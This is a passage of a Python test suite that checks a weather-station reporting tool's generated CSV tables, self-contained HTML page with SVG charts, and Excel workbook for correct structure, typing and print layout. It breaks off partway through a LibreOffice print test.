#!/usr/bin/env python3
"""The report files of a real run, read by real parsers and opened in a real browser.

A month of generated exports with hourly records and gaps, so that some daily values are partial,
is summarised with --report. ReportFiles: the page must parse as HTML5 without a single parse
error and show every figure of the month table and one chart point per daily value; the tidy and
month tables must read with the csv module and with pandas, their numbers as numbers and their
dates as dates. Workbook: openpyxl reads the workbook's three sheets as the summary and the two
tables hold them, typed: dates as dates, values as numbers, times as times, missing values empty,
under the headers named, with the header row and the first column frozen. PageInChromium: headless
Chromium loads the page without a failed request, draws a screenshot that is not blank at a
phone's width and a desktop's, a dark one when the dark scheme is asked for, and prints it on A4.
ExportNamesAndValues: station names and identifiers in Windows-1252 and in UTF-8, one of every
byte from 0x80 to 0xFF and two over 1 KiB, and a gust of 1e25, read back from every file.
HostileText: identifiers that begin a spreadsheet formula are text in every CSV table, the month's,
the year's and the records', and strings in the workbook, the numbers beside them as they were.

usage: report_files_test.py TAVROLIN SAMPLEGEN [TESTCASE]
"""

import csv
import datetime
import decimal
import html
import io
import json
import os
import re
import shutil
import struct
import subprocess
import sys
import tempfile
import unittest
import zlib

import html5lib
import openpyxl
import pandas

TAVROLIN = SAMPLEGEN = None

MONTH = "2024-02"
STEM = "Tavrolin_" + MONTH
TIDY_HEADER = ["date", "station", "station_id", "kind", "quantity", "value", "time",
               "hours_covered", "qc", "datetime", "logged", "left_out"]
QC_HEADER = ["file", "line", "datetime", "station", "station_id", "quantity", "value", "test",
             "limit", "flag", "episode", "note"]
EPISODE_HEADER = ["episode", "station", "station_id", "quantity", "test", "from", "to",
                  "readings", "worst", "limit", "flag", "note"]
MONTH_HEADER = ["station", "station_id", "kind", "figure", "value", "date", "time",
                "missing_days", "valid", "qc"]
ISS_FIGURES = ["temp_min_mean", "temp_max_mean", "temp_mean", "temp_max_highest",
               "temp_min_lowest", "temp_min_highest", "temp_max_lowest", "rain_total",
               "rain_wettest", "rain_days_1mm", "rain_days_10mm", "days_tx_ge_25",
               "days_tx_ge_30", "days_tn_ge_20", "days_tn_lt_0", "days_tx_lt_0",
               "heating_degree_days", "cooling_degree_days", "hum_min_lowest",
               "gust_max_highest"]
BAR_FIGURES = ["pressure_min_lowest", "pressure_max_highest", "pressure_mean"]
CHART_QUANTITIES = {"ISS": ["temp_min", "temp_max", "rain"],
                    "BAR": ["pressure_min", "pressure_max"]}
NS = "{http://www.w3.org/1999/xhtml}"
SVG = "{http://www.w3.org/2000/svg}"


def generate(folder, missing="0.01", gaps="0.1", stations="ISS:2,AGR:1,BAR:1"):
    for year, month in ((2024, 1), (2024, 2), (2024, 3)):
        subprocess.run([SAMPLEGEN, "--year", str(year), "--month", str(month),
                        "--interval", "3600", "--stations", stations,
                        "--seed", "11", "--gaps", gaps, "--missing", missing,
                        "--output", os.path.join(folder, "Quarn_%d-%02d.txt" % (year, month))],
                       check=True)


# The gust that the range test fails: ISS 01's on 18 February at 14:00, above 75 m/s. Its
# temperature two hours at 25.0 on the 10th, its step up suspect, the day's maximum with it.
PLANTED_GUST = ("18/02/2024 14:00", "300.0")
GUST_CELL = 19
PLANTED_WARM = (("10/02/2024 12:00", "25.0"), ("10/02/2024 13:00", "25.0"))
TEMP_CELL = 1


def plant_gust(folder):
    path = os.path.join(folder, "Quarn_2024-02.txt")
    with open(path, newline="", encoding="latin-1") as f:
        lines = f.read().split("\r\n")
    planted = ((PLANTED_GUST, GUST_CELL),) + tuple((warm, TEMP_CELL) for warm in PLANTED_WARM)
    for n, line in enumerate(lines):
        for (stamp, value), cell in planted:
            if line.startswith(stamp + ";"):
                cells = line.split(";")
                cells[cell] = value
                lines[n] = ";".join(cells)
    with open(path, "w", newline="", encoding="latin-1") as f:
        f.write("\r\n".join(lines))


def run(folder, *options):
    return subprocess.run([TAVROLIN, "--month", MONTH, "--dir", folder, *options],
                          capture_output=True, text=True)


def pixels(png):
    """The rows of an 8-bit RGB or RGBA PNG, as bytes of its samples."""
    assert png[:8] == b"\x89PNG\r\n\x1a\n"
    at, data, header = 8, b"", None
    while at < len(png):
        length, kind = struct.unpack(">I4s", png[at:at + 8])
        body = png[at + 8:at + 8 + length]
        if kind == b"IHDR":
            header = struct.unpack(">IIBBBBB", body)
        elif kind == b"IDAT":
            data += body
        at += 12 + length
    width, height, depth, colour = header[:4]
    assert depth == 8 and colour in (2, 6), header
    step = 3 if colour == 2 else 4
    raw = zlib.decompress(data)
    stride = width * step
    rows, previous = [], bytearray(stride)
    for y in range(height):
        kind = raw[y * (stride + 1)]
        line = bytearray(raw[y * (stride + 1) + 1:(y + 1) * (stride + 1)])
        for x in range(stride):
            left = line[x - step] if x >= step else 0
            up = previous[x]
            corner = previous[x - step] if x >= step else 0
            if kind == 1:
                line[x] = (line[x] + left) & 0xFF
            elif kind == 2:
                line[x] = (line[x] + up) & 0xFF
            elif kind == 3:
                line[x] = (line[x] + (left + up) // 2) & 0xFF
            elif kind == 4:
                p = left + up - corner
                pa, pb, pc = abs(p - left), abs(p - up), abs(p - corner)
                predictor = left if pa <= pb and pa <= pc else up if pb <= pc else corner
                line[x] = (line[x] + predictor) & 0xFF
        rows.append(bytes(line))
        previous = line
    return width, height, step, rows


# Run in a copy of the page at the width its address ends with (#390): the elements wider than
# the screen that no box scrolling within the screen holds; of each box that scrolls, whether its
# table is wider than it and how the first cell of each row stands; the axis titles' size as drawn
# and the titles that meet another text of their chart. Logged on the console.
PROBE = """
(function () {
  const target = Number(location.hash.slice(1));
  function measure() {
    const vw = document.documentElement.clientWidth;
    const out = {width: innerWidth, wide: [], boxes: [], titles: [], overlaps: []};
    for (const e of document.body.querySelectorAll("*")) {
      const r = e.getBoundingClientRect();
      if (r.width === 0 || r.right <= vw + 0.5) continue;
      const box = e.closest(".scroll");
      const held = box && box !== e && getComputedStyle(box).overflowX === "auto" &&
        box.getBoundingClientRect().right <= vw + 0.5;
      if (!held) out.wide.push(e.tagName + "." + e.getAttribute("class") + " " + r.right);
    }
    for (const box of document.querySelectorAll(".scroll")) {
      out.boxes.push({scrolls: box.scrollWidth > box.clientWidth + 1,
        first_column: [...box.querySelectorAll("tr")].map(
          tr => getComputedStyle(tr.cells[0]).position)});
    }
    for (const svg of document.querySelectorAll("svg.chart")) {
      const texts = [...svg.querySelectorAll("text")];
      for (const t of texts.filter(t => t.classList.contains("axis-title"))) {
        const m = t.getScreenCTM();  // turned or not
        out.titles.push(parseFloat(getComputedStyle(t).fontSize) * Math.hypot(m.a, m.b));
        const a = t.getBoundingClientRect();
        for (const o of texts) {
          const b = o.getBoundingClientRect();
          if (o !== t && a.left < b.right && b.left < a.right && a.top < b.bottom &&
              b.top < a.bottom) {
            out.overlaps.push(t.textContent + " over " + o.textContent);
          }
        }
      }
    }
    console.log("measured " + JSON.stringify(out));
  }
  if (innerWidth === target) addEventListener("load", measure);
  else addEventListener("resize", () => { if (innerWidth === target) measure(); });
})();
"""


def text_of(element):
    return "".join(element.itertext()).strip()


class ReportFiles(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        cls.temp = tempfile.TemporaryDirectory()
        cls.folder = os.path.join(cls.temp.name, "with")
        plain = os.path.join(cls.temp.name, "without")
        os.mkdir(cls.folder)
        os.mkdir(plain)
        generate(cls.folder)
        generate(plain)
        plant_gust(cls.folder)
        plant_gust(plain)
        cls.result = run(cls.folder, "--report")
        cls.plain_result = run(plain)
        cls.plain_folder = plain

    @classmethod
    def tearDownClass(cls):
        cls.temp.cleanup()

    def path(self, suffix):
        return os.path.join(self.folder, STEM + suffix)

    def read_bytes(self, suffix):
        with open(self.path(suffix), "rb") as f:
            return f.read()

    def tidy_rows(self):
        return list(csv.DictReader(io.StringIO(self.read_bytes(".tidy.csv").decode("utf-8"),
                                               newline="")))

    def month_rows(self):
        return list(csv.DictReader(io.StringIO(self.read_bytes(".month.csv").decode("utf-8"),
                                               newline="")))

    def page(self):
        parser = html5lib.HTMLParser(strict=True)
        return parser.parse(self.read_bytes(".html"))

    def test_the_run_writes_the_four_files_and_leaves_the_summary_as_without_them(self):
        self.assertEqual(self.result.returncode, 0, self.result.stderr)
        self.assertEqual(self.result.stderr, "")
        self.assertEqual(self.plain_result.returncode, 0, self.plain_result.stderr)
        with open(os.path.join(self.plain_folder, STEM + ".csv"), "rb") as f:
            self.assertEqual(self.read_bytes(".csv"), f.read())
        self.assertEqual(sorted(n for n in os.listdir(self.plain_folder) if "Tavrolin" in n),
                         [STEM + ".csv"])
        self.assertEqual(sorted(n for n in os.listdir(self.folder) if "Tavrolin" in n),
                         sorted(STEM + s for s in (".csv", ".html", ".month.csv", ".tidy.csv",
                                                   ".qc.csv", ".xlsx")))

    def test_tables_are_rfc4180_with_crlf_and_the_named_columns(self):
        for suffix, header in ((".tidy.csv", TIDY_HEADER), (".month.csv", MONTH_HEADER),
                               (".qc.csv", QC_HEADER)):
            data = self.read_bytes(suffix)
            self.assertTrue(data.endswith(b"\r\n"), suffix)
            self.assertNotIn(b"\n", data.replace(b"\r\n", b""), suffix)
            rows = list(csv.reader(io.StringIO(data.decode("utf-8"), newline="")))
            self.assertEqual(rows[0], header, suffix)
            self.assertTrue(all(len(r) == len(header) for r in rows), suffix)

    def test_pandas_reads_numbers_as_numbers_and_dates_as_dates(self):
        tidy = pandas.read_csv(self.path(".tidy.csv"), parse_dates=["date"],
                               dtype={"time": str})
        self.assertTrue(pandas.api.types.is_datetime64_any_dtype(tidy["date"]))
        self.assertTrue(pandas.api.types.is_float_dtype(tidy["value"]))
        self.assertTrue(pandas.api.types.is_integer_dtype(tidy["hours_covered"]))
        self.assertEqual(tidy["date"].dt.month.unique().tolist(), [2])
        self.assertEqual(tidy["date"].dt.day.nunique(), 29)
        # Every ISS quantity of the two ISS stations and both of the BAR station, every day.
        self.assertEqual(len(tidy), 29 * (2 * 6 + 2))
        self.assertTrue(((tidy["hours_covered"] >= 0) & (tidy["hours_covered"] <= 24)).all())
        # Each extreme's instant carries its time, in February's offset; its flag is one of two.
        self.assertTrue(tidy["qc"].dropna().isin(["suspect", "error"]).all())
        extremes = tidy[tidy["quantity"] != "rain"].dropna(subset=["value"])
        instants = pandas.to_datetime(extremes["datetime"], utc=True)
        self.assertFalse(instants.isna().any())
        self.assertTrue((extremes["datetime"].str[11:16] == extremes["time"]).all())
        self.assertTrue(extremes["datetime"].str.endswith("+01:00").all())

        month = pandas.read_csv(self.path(".month.csv"), parse_dates=["date"],
                                dtype={"time": str})
        self.assertTrue(pandas.api.types.is_datetime64_any_dtype(month["date"]))
        self.assertTrue(pandas.api.types.is_float_dtype(month["value"]))
        self.assertTrue(pandas.api.types.is_integer_dtype(month["missing_days"]))
        self.assertTrue(pandas.api.types.is_bool_dtype(month["valid"]))
        self.assertEqual(len(month), 2 * len(ISS_FIGURES) + len(BAR_FIGURES))
        self.assertEqual(month.columns.tolist(), MONTH_HEADER)
        self.assertTrue(month["qc"].dropna().isin(["suspect", "error"]).all())

    def test_a_figures_flag_is_the_worst_of_the_daily_values_it_was_set_by_or_counts(self):
        tidy = pandas.read_csv(self.path(".tidy.csv"), dtype={"time": str, "qc": str})
        month = pandas.read_csv(self.path(".month.csv"), dtype={"time": str, "qc": str})
        tidy["worst"] = tidy["qc"].map({"suspect": 1, "error": 2}).fillna(0)
        counted = tidy[tidy["value"].notna() & (tidy["hours_covered"] >= 20)]
        month["worst"] = month["qc"].map({"suspect": 1, "error": 2}).fillna(0)
        flagged = 0
        for station in month[month["kind"] == "ISS"]["station"].unique():
            rows = month[month["station"] == station].set_index("figure")
            values = counted[counted["station"] == station]
            # An extreme takes its own day's flag, a total the worst of every day it adds.
            highest = rows.loc["temp_max_highest"]
            day = values[(values["quantity"] == "temp_max") &
                         (values["date"] == highest["date"]) & (values["time"] == highest["time"])]
            self.assertEqual(len(day), 1)
            self.assertEqual(highest["worst"], day["worst"].iloc[0], station)
            rain = values[values["quantity"] == "rain"]
            self.assertEqual(rows.loc["rain_total", "worst"], rain["worst"].max(), station)
            mean = values[values["quantity"] == "temp_min"]
            self.assertEqual(rows.loc["temp_min_mean", "worst"], mean["worst"].max(), station)
            flagged += int((rows["worst"] > 0).sum())
        # The gust that failed the range test is left out: its day shows the highest of the
        # others beside the summary's, and the month's highest gust is one of theirs.
        day = tidy[(tidy["station"] == "ISS 01") & (tidy["quantity"] == "gust_max") &
                   (tidy["date"] == "2024-02-18")]
        self.assertEqual(day[["logged", "left_out"]].values.tolist(), [[300.0, 1]])
        self.assertLess(day["value"].iloc[0], 75)
        gust = month[(month["station"] == "ISS 01") & (month["figure"] == "gust_max_highest")]
        self.assertLess(gust["value"].iloc[0], 75)
        self.assertNotEqual(gust["qc"].iloc[0], "error")
        self.assertTrue((tidy[tidy["logged"].notna()]["left_out"] > 0).all())
        self.assertGreater(flagged, 0)

    def test_the_month_has_partial_days_and_full_ones(self):
        hours = [int(r["hours_covered"]) for r in self.tidy_rows() if r["value"]]
        self.assertTrue(any(h < 20 for h in hours), "no partial day: the fixture shows nothing")
        self.assertTrue(any(h == 24 for h in hours))

    def test_the_month_table_follows_the_tidy_table(self):
        tidy = self.tidy_rows()
        figures = {(r["station"], r["figure"]): r for r in self.month_rows()}
        for station in sorted({r["station"] for r in tidy if r["kind"] == "ISS"}):
            counted = [r for r in tidy if r["station"] == station and r["quantity"] == "temp_max"
                       and r["value"] and int(r["hours_covered"]) >= 20]
            figure = figures[(station, "temp_max_highest")]
            self.assertEqual(float(figure["value"]), max(float(r["value"]) for r in counted))
            self.assertEqual(int(figure["missing_days"]), 29 - len(counted))
            missing = 29 - len(counted)
            if missing > 5:
                self.assertEqual(figure["valid"], "false")
            rain = [r for r in tidy if r["station"] == station and r["quantity"] == "rain"]
            total = figures[(station, "rain_total")]
            self.assertEqual(total["valid"], "true" if all(
                r["value"] and int(r["hours_covered"]) >= 20 for r in rain) else "false")

    def test_the_page_shows_every_figure_of_the_month_table(self):
        page = self.page()
        tables = {t.get("data-station"): t for t in page.iter(NS + "table")
                  if t.get("class") == "figures"}
        self.assertEqual(len(tables), 3)
        names = {}
        for section in page.iter(NS + "section"):
            if section.get("class") == "station":
                heading = section.find(NS + "h2")
                names[heading.text.strip()] = section
        rows = self.month_rows()
        self.assertEqual({r["station"] for r in rows}, set(names))
        for r in rows:
            section = names[r["station"]]
            table = next(t for t in section.iter(NS + "table") if t.get("class") == "figures")
            row = next((tr for tr in table.iter(NS + "tr") if tr.get("data-figure") == r["figure"]),
                       None)
            self.assertIsNotNone(row, r["figure"])
            cells = {(td.get("class") or "-").split()[-1]: text_of(td) for td in row.iter(NS + "td")}
            self.assertEqual(cells["value"], r["value"] or "\u2014", r)
            self.assertEqual(cells["date"], r["date"], r)
            self.assertEqual(cells["time"], r["time"], r)
            self.assertEqual(row.get("class"), "valid" if r["valid"] == "true" else "invalid")
            self.assertEqual(row.get("data-missing-days"), r["missing_days"])
            if r["valid"] == "false" and r["value"]:
                self.assertIn("%s day" % r["missing_days"], cells["verdict"])

    def test_the_page_marks_the_flagged_figures_and_shows_the_readings_to_check(self):
        page = self.page()
        names = {s.find(NS + "h2").text.strip(): s for s in page.iter(NS + "section")
                 if s.get("class") == "station"}
        for r in self.month_rows():
            row = next(tr for tr in names[r["station"]].iter(NS + "tr")
                       if tr.get("data-figure") == r["figure"])
            self.assertEqual(row.get("data-qc") or "", r["qc"], r)
            lines = [li for li in names[r["station"]].iter(NS + "li")
                     if li.get("data-figure") == r["figure"]]
            self.assertEqual(len(lines), 1 if r["qc"] else 0, r)
        with open(self.path(".qc.csv"), newline="", encoding="utf-8") as f:
            flagged = list(csv.DictReader(f))
        # The gust left out of the figures is still a reading to check.
        self.assertIn(("2024-02-18T14:00+01:00", "ISS 01", "gust", "300", "range", "error"),
                      [(r["datetime"], r["station"], r["quantity"], r["value"], r["test"],
                        r["flag"]) for r in flagged])
        section = next(s for s in page.iter(NS + "section") if s.get("id") == "readings-to-check")
        rows = [tr for tr in section.find(".//" + NS + "tbody") if tr.get("data-episode")]
        episodes = episodes_of(flagged)
        self.assertEqual(len(rows), min(200, len(episodes)))
        self.assertGreater(len(rows), 0)
        for tr, (number, readings) in zip(rows, sorted(episodes.items())):
            cells = [text_of(td) for td in tr]
            first, last = readings[0], readings[-1]
            self.assertEqual(cells[:7], [str(number), first["station"], first["quantity"],
                                         first["test"], first["datetime"], last["datetime"],
                                         str(len(readings))])
            self.assertEqual(cells[9], worst_flag(readings))
        more = text_of(section.find(NS + "p"))
        self.assertEqual(more, ("and %d more episodes; " % (len(episodes) - 200)
                                if len(episodes) > 200 else "") + "each reading is in " + STEM +
                         ".qc.csv")

    def test_each_chart_has_one_point_per_day_with_a_value(self):
        page = self.page()
        tidy = self.tidy_rows()
        sections = [s for s in page.iter(NS + "section") if s.get("class") == "station"]
        self.assertEqual(len(sections), 3)
        for section in sections:
            station = section.find(NS + "h2").text.strip()
            kind = text_of(section.find(NS + "h2")).split(", ")[-1]
            svg = section.find(".//" + SVG + "svg")
            self.assertIsNotNone(svg)
            for quantity in CHART_QUANTITIES[kind]:
                expected = {int(r["date"][-2:]): r["value"] for r in tidy
                            if r["station"] == station and r["quantity"] == quantity
                            and r["value"]}
                marks = {int(e.get("data-day")): e.get("data-value") for e in svg.iter()
                         if e.get("data-quantity") == quantity}
                self.assertEqual(marks, expected, (station, quantity))
                self.assertLess(len(expected), 29 + 1)
            texts = " ".join(text_of(t) for t in svg.iter(SVG + "text"))
            self.assertIn("Day of the month", texts)
            self.assertIn("hPa" if kind == "BAR" else "\u00b0C", texts)

    def test_the_day_by_day_table_shows_every_value_and_hour_count_and_marks_partial_days(self):
        page = self.page()
        tidy = {(r["station"], r["quantity"], int(r["date"][-2:])): r for r in self.tidy_rows()}
        for section in (s for s in page.iter(NS + "section") if s.get("class") == "station"):
            station = section.find(NS + "h2").text.strip()
            table = next(t for t in section.iter(NS + "table") if t.get("class") == "days")
            quantities = [th.get("data-quantity") for th in table.iter(NS + "th")
                          if th.get("data-quantity")]
            kind = "BAR" if "BAR" in text_of(section.find(NS + "h2")) else "ISS"
            self.assertEqual(set(quantities), set(CHART_QUANTITIES[kind]) | (
                {"hum_min", "hum_max", "gust_max"} if kind == "ISS" else set()))
            body = [tr for tr in table.iter(NS + "tr") if tr.find(NS + "td") is not None]
            self.assertEqual(len(body), 29)
            for day, tr in enumerate(body, start=1):
                self.assertEqual(tr.get("data-date"), "%s-%02d" % (MONTH, day))
                cells = [td for td in tr.findall(NS + "td") if td.get("data-hours") is not None]
                self.assertEqual(len(cells), len(quantities))
                for quantity, cell in zip(quantities, cells):
                    row = tidy[(station, quantity, day)]
                    where = (station, quantity, day)
                    self.assertEqual(cell.get("data-hours"), row["hours_covered"], where)
                    self.assertEqual(text_of(cell).split(" ")[0], row["value"] or "\u2014", where)
                    partial = row["value"] != "" and int(row["hours_covered"]) < 20
                    self.assertEqual("partial" in cell.get("class", ""), partial, where)
                    # A value short of hours, or none from some hours, shows the hours beside it.
                    hours = int(row["hours_covered"])
                    short = hours < 20 and (row["value"] != "" or hours > 0)
                    self.assertEqual(text_of(cell).endswith("\u202fh"), short, where)

    def test_the_page_is_self_contained(self):
        page = self.page()
        self.assertEqual(self.read_bytes(".html")[:15], b"<!DOCTYPE html>")
        for element in page.iter():
            tag = element.tag.split("}")[-1]
            self.assertNotIn(tag, ("script", "img", "link", "iframe", "object", "embed"))
            self.assertIsNone(element.get("src"))
            # A link goes to a part of the page or to another page of its folder that is there.
            value = element.get("href")
            if value is not None and not value.startswith("#"):
                self.assertRegex(value, r"^[A-Za-z0-9_.-]+\.html$")
                self.assertTrue(os.path.isfile(os.path.join(self.folder, value)), value)
        style = text_of(next(page.iter(NS + "style")))
        self.assertNotIn("url(", style)
        self.assertNotIn("@import", style)
        self.assertIn("@page", style)
        head = page.find(NS + "head")
        metas = [m.get("charset") for m in head.iter(NS + "meta")]
        self.assertIn("utf-8", metas)
        self.read_bytes(".html").decode("utf-8")  # strictly UTF-8


# The summary's captions (lines 3 and 4, or 4 and 5 over a time) as the workbook's headers.
CAPTIONS = {("Temp", "Min"): "Tn \u00b0C", ("Temp", "Max"): "Tx \u00b0C",
            ("Hum", "Min"): "RHn %", ("Hum", "Max"): "RHx %", ("Raf", "Max"): "Gust km/h",
            ("Pluie", "Jour"): "Rain mm", ("BarMer", "Min"): "Pn hPa",
            ("BarMer", "Max"): "Px hPa"}


def summary_lines(path):
    with open(path, "rb") as f:
        return [line.split(";")[:-1] for line in f.read().decode("ascii").split("\r\n")[:-1]]


def episodes_of(qc_rows):
    """The rows of the qc table by their episode's number."""
    episodes = {}
    for r in qc_rows:
        episodes.setdefault(int(r["episode"]), []).append(r)
    return episodes


def worst_flag(readings):
    flags = {r["flag"] for r in readings}
    return "error" if "error" in flags else "suspect" if "suspect" in flags else "accepted"


def is_number(value):
    return isinstance(value, (int, float)) and not isinstance(value, bool)


class Workbook(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        cls.temp = tempfile.TemporaryDirectory()
        cls.folder = cls.temp.name
        # Most readings lost, so that some days have no value at all.
        generate(cls.folder, missing="0.85")
        result = run(cls.folder, "--report")
        assert result.returncode == 0, result.stderr
        cls.book = openpyxl.load_workbook(os.path.join(cls.folder, STEM + ".xlsx"))
        cls.summary = summary_lines(os.path.join(cls.folder, STEM + ".csv"))

    @classmethod
    def tearDownClass(cls):
        cls.temp.cleanup()

    def table(self, suffix):
        with open(os.path.join(self.folder, STEM + suffix), newline="", encoding="utf-8") as f:
            return list(csv.reader(f))

    def rows(self, sheet):
        return [list(row) for row in self.book[sheet].iter_rows(values_only=True)]

    def assert_typed(self, got, text, kind, where):
        """A cell as the sheet must hold the text of a table: None for an empty text."""
        if text == "":
            self.assertIsNone(got, where)
        elif kind == "date":
            self.assertIsInstance(got, datetime.datetime, where)
            self.assertEqual(got, datetime.datetime.fromisoformat(text), where)
        elif kind == "time":
            self.assertIsInstance(got, datetime.time, where)
            self.assertEqual(got.strftime("%H:%M"), text, where)
        elif kind == "number":
            # openpyxl gives an int for a value stored without a fraction ("9" for 9.0).
            self.assertTrue(is_number(got), where + ": %r" % (got,))
            self.assertEqual(float(got), float(text), where)
        elif kind == "boolean":
            self.assertIs(got, text == "true", where)
        else:
            self.assertEqual(got, text, where)

    def test_the_sheets_in_order(self):
        self.assertEqual(self.book.sheetnames,
                         ["Summary", "Days", "Figures", "Episodes", "Day by day"])

    def test_the_day_by_day_sheet_holds_each_days_values_mean_and_degree_days(self):
        tidy = {}
        for line in self.table(".tidy.csv")[1:]:
            tidy[(line[0], line[2], line[4])] = line
        rows = self.rows("Day by day")
        header = rows[0]
        self.assertEqual(header[:4], ["date", "station", "station_id", "kind"])
        col = {name: i for i, name in enumerate(header)}
        stations = {(key[1]) for key in tidy}
        self.assertEqual(len(rows) - 1, len({key[0] for key in tidy}) * len(stations))
        half_away = decimal.Context(rounding=decimal.ROUND_HALF_UP)
        checked = partial = 0
        for row in rows[1:]:
            date = row[0].strftime("%Y-%m-%d")
            for quantity in ("temp_min", "temp_max", "hum_min", "gust_max", "rain",
                             "pressure_min", "pressure_max"):
                line = tidy.get((date, row[2], quantity))
                expected = "" if line is None else line[5]
                self.assert_typed(row[col[quantity]], expected, "number", date + " " + quantity)
                if line is not None and quantity + "_time" in col:
                    self.assert_typed(row[col[quantity + "_time"]], line[6], "time", date)
                if line is not None and int(line[7]) < 20 and line[5] != "":
                    partial += 1
                    self.assertIn(quantity, (row[col["partial"]] or "").split(), date)
            tn, tx = tidy.get((date, row[2], "temp_min")), tidy.get((date, row[2], "temp_max"))
            if tn is None or tn[5] == "" or tx[5] == "":
                self.assertIsNone(row[col["temp_mean"]], date)
                continue
            mean = (decimal.Decimal(tn[5]) + decimal.Decimal(tx[5])) / 2
            shown = lambda d: float(half_away.quantize(d, decimal.Decimal("0.1")))
            self.assertEqual(float(row[col["temp_mean"]]), shown(mean), date)
            self.assertEqual(float(row[col["heating_degree_days"]]), shown(max(0, 18 - mean)))
            self.assertEqual(float(row[col["cooling_degree_days"]]), shown(max(0, mean - 18)))
            checked += 1
        self.assertGreater(checked, 0, "no day has both extremes")
        self.assertGreater(partial, 0, "no partial value to check")

    def test_the_episodes_sheet_sums_up_the_qc_tables_rows(self):
        with open(os.path.join(self.folder, STEM + ".qc.csv"), newline="", encoding="utf-8") as f:
            episodes = episodes_of(csv.DictReader(f))
        rows = self.rows("Episodes")
        self.assertEqual(rows[0], EPISODE_HEADER)
        self.assertEqual(len(rows), 1 + len(episodes))
        self.assertGreater(len(episodes), 0, "the month has no reading to check")
        for row, (number, readings) in zip(rows[1:], sorted(episodes.items())):
            first, last = readings[0], readings[-1]
            self.assertEqual(row[:8], [number, first["station"], first["station_id"],
                                       first["quantity"], first["test"], first["datetime"],
                                       last["datetime"], len(readings)], row)
            self.assertTrue(is_number(row[8]) and is_number(row[9]), row)
            self.assertEqual(row[10], worst_flag(readings))

    def test_the_summary_headers_name_station_quantity_and_unit(self):
        names, quantities, extremes, units = (self.summary[0], self.summary[2], self.summary[3],
                                              self.summary[4])
        expected, station = ["Date"], None
        for column in range(1, len(names)):
            station = names[column].strip() or station
            if quantities[column].strip() == "Heure":
                caption = CAPTIONS[(extremes[column].strip(), units[column].strip())]
                expected.append("%s %s time" % (station, caption.split(" ")[0]))
            else:
                caption = CAPTIONS[(quantities[column].strip(), extremes[column].strip())]
                expected.append("%s %s" % (station, caption))
        self.assertEqual(self.rows("Summary")[0], expected)
        self.assertIn("ISS 01 Tn \u00b0C", expected)
        self.assertIn("BAR 01 Px time", expected)

    def test_the_summary_sheet_holds_the_summarys_days_typed(self):
        days = self.summary[6:]
        sheet = self.book["Summary"]
        rows = self.rows("Summary")[1:]
        self.assertEqual(len(rows), len(days))
        missing = 0
        for number, (day, row) in enumerate(zip(days, rows)):
            self.assertEqual(len(row), len(day))
            d, m, y = day[0].split("/")
            self.assert_typed(row[0], "%s-%s-%s" % (y, m, d), "date", day[0])
            for column in range(1, len(day)):
                text = day[column].strip()
                where = "%s column %d" % (day[0], column + 1)
                cell = sheet.cell(row=number + 2, column=column + 1)
                if text == "----":
                    missing += 1
                    self.assertIsNone(row[column], where)
                elif ":" in text:
                    self.assert_typed(row[column], text, "time", where)
                    self.assertEqual(cell.number_format, "hh:mm", where)
                else:
                    self.assert_typed(row[column], text, "number", where)
                    self.assertEqual(cell.number_format, "0.0", where)
        self.assertGreater(missing, 0, "the month has no missing value to check")
        self.assertEqual(sheet.cell(row=2, column=1).number_format, "yyyy-mm-dd")

    def figures_table_with_labels(self):
        """The month table with, beside each figure's code, its label as the page heads the
        figure's row."""
        with open(os.path.join(self.folder, STEM + ".html"), encoding="utf-8") as f:
            labels = page_figure_labels(f.read())
        table = self.table(".month.csv")
        column = table[0].index("figure") + 1
        self.assertGreater(len(labels), 0, "the page heads no figure's row")
        return [line[:column] + ["label" if number == 0 else labels[line[column - 1]]] +
                line[column:] for number, line in enumerate(table)]

    def test_the_days_and_figures_sheets_are_the_tables_typed(self):
        for sheet, table, types in (
                ("Days", self.table(".tidy.csv"), ["date", "text", "text", "text", "text",
                                                   "number", "time", "number", "text", "text"]),
                ("Figures", self.figures_table_with_labels(),
                 ["text", "text", "text", "text", "text", "number", "date", "time", "number",
                  "boolean", "text"])):
            rows = self.rows(sheet)
            self.assertEqual(rows[0], table[0], sheet)
            self.assertEqual(len(rows), len(table), sheet)
            for number, (line, row) in enumerate(zip(table[1:], rows[1:]), start=2):
                self.assertEqual(len(row), len(line))
                for column, (text, kind) in enumerate(zip(line, types)):
                    self.assert_typed(row[column], text, kind,
                                      "%s row %d column %s" % (sheet, number, table[0][column]))

    def test_the_header_row_and_first_column_are_frozen_and_columns_fit(self):
        for sheet in self.book:
            self.assertEqual(sheet.freeze_panes, "B2", sheet.title)
            widest = {}
            for row in sheet.iter_rows(values_only=True):
                for column, value in enumerate(row):
                    if isinstance(value, datetime.datetime):
                        text = value.strftime("%Y-%m-%d")
                    elif isinstance(value, datetime.time):
                        text = "00:00"
                    else:
                        text = "" if value is None else str(value)
                    widest[column] = max(widest.get(column, 0), len(text))
            for column, width in widest.items():
                letter = openpyxl.utils.get_column_letter(column + 1)
                self.assertGreaterEqual(sheet.column_dimensions[letter].width, width,
                                        "%s column %s" % (sheet.title, letter))

    def test_every_sheet_prints_sideways_on_a4_as_wide_as_a_page_with_its_header(self):
        for sheet in self.book:
            setup = sheet.page_setup
            self.assertEqual(setup.orientation, "landscape", sheet.title)
            self.assertEqual(int(setup.paperSize), 9, sheet.title)  # A4
            self.assertTrue(sheet.sheet_properties.pageSetUpPr.fitToPage, sheet.title)
            # An absent fitToWidth is one page, as the file format defines it.
            width = 1 if setup.fitToWidth is None else int(setup.fitToWidth)
            self.assertEqual((width, int(setup.fitToHeight)), (1, 0), sheet.title)
            self.assertEqual(sheet.print_title_rows, "$1:$1", sheet.title)
            self.assertEqual(sheet.print_title_cols, "$A:$A", sheet.title)
            self.assertIn("&P", sheet.oddFooter.right.text, sheet.title)

    def test_calc_prints_the_date_column_and_the_header_on_every_page(self):
        if shutil.which("soffice") is None or shutil.which("pdftotext") is None:
            self.skipTest("soffice or pdftotext is not installed")
        work = tempfile.mkdtemp(dir=self.folder)
        # A sheet of a month's days long enough to take several pages, printed alone.
        book = openpyxl.load_workbook(os.path.join(self.folder, STEM + ".xlsx"))
        for name in book.sheetnames:
            if name != "Days":
                del book[name]
        days = os.path.join(work, "days.xlsx")
        book.save(days)
        subprocess.run(["soffice", "--headless", "--norestore",
                        "-env:UserInstallation=file://" + os.path.join(work, "profile"),
                        "--convert-to", "pdf", "--outdir", work, days],
                       check=True, capture_output=True, timeout=300)
        text = subprocess.run(["pdftotext", "-layout", os.path.join(work, "days.pdf"), "-"],
                              check=True, capture_output=True, text=True).stdout
